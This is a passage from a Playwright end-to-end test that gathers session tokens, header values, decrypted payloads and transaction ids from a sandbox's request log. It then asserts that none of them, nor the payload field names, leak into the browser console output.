    await expect(frame.getByRole('button', { name: 'Retry' })).toBeVisible();
    // The errors in seen cover the whole run, while the DOM and policy part covers this last
    // screen.
    await expectNothingRan(page, frame, seen);

    // Read only after the run, because transaction ids and request signatures come into being with
    // the requests themselves.
    const logged = await sandboxRequests(request, { user });
    const secrets = new Set<string>([session.token, session.payloadKey]);
    for (const r of logged) {
      const utkn = (r.headers as Record<string, string> | undefined)?.['x-zod-utkn'];
      // Takes what follows the last colon: "a:b:c" gives "c", and a value without a colon is used
      // whole.
      if (utkn) secrets.add(utkn.split(':').pop() ?? utkn);
      const plain = r.decryptedBody;
      if (typeof plain === 'string' && plain !== '') {
        // The whole plain payload counts as a secret, and the transaction id is added separately
        // so that it is found even when logged on its own.
        secrets.add(plain);
        const txn = /"x-consumer-txn-id":"([^"]+)"/.exec(plain)?.[1];
        if (txn) secrets.add(txn);
      }
    }
    // Proves that a language request really was sent and decrypted; without one the search below
    // would have no payload to look for and would pass for nothing.
    expect(
      logged.some(
        (r) => typeof r.decryptedBody === 'string' && r.decryptedBody.includes('preferredLanguage'),
      ),
    ).toBe(true);
    // Values under 8 characters are skipped, since a short string could turn up in an unrelated
    // line by chance.
    const leaks = lines.filter((line) => [...secrets].some((s) => s.length >= 8 && line.includes(s)));
    expect(leaks).toEqual([]);
    // Looks for the field names as well, which catches a payload printed in another layout, where
    // the exact string would no longer match.
    expect(lines.filter((l) => /preferredLanguage|x-consumer-txn-id/.test(l))).toEqual([]);
    info.annotations.push({
      type: 'tried',
      description: `${secrets.size} secrets against ${lines.length} console lines`,
    });
  });
});
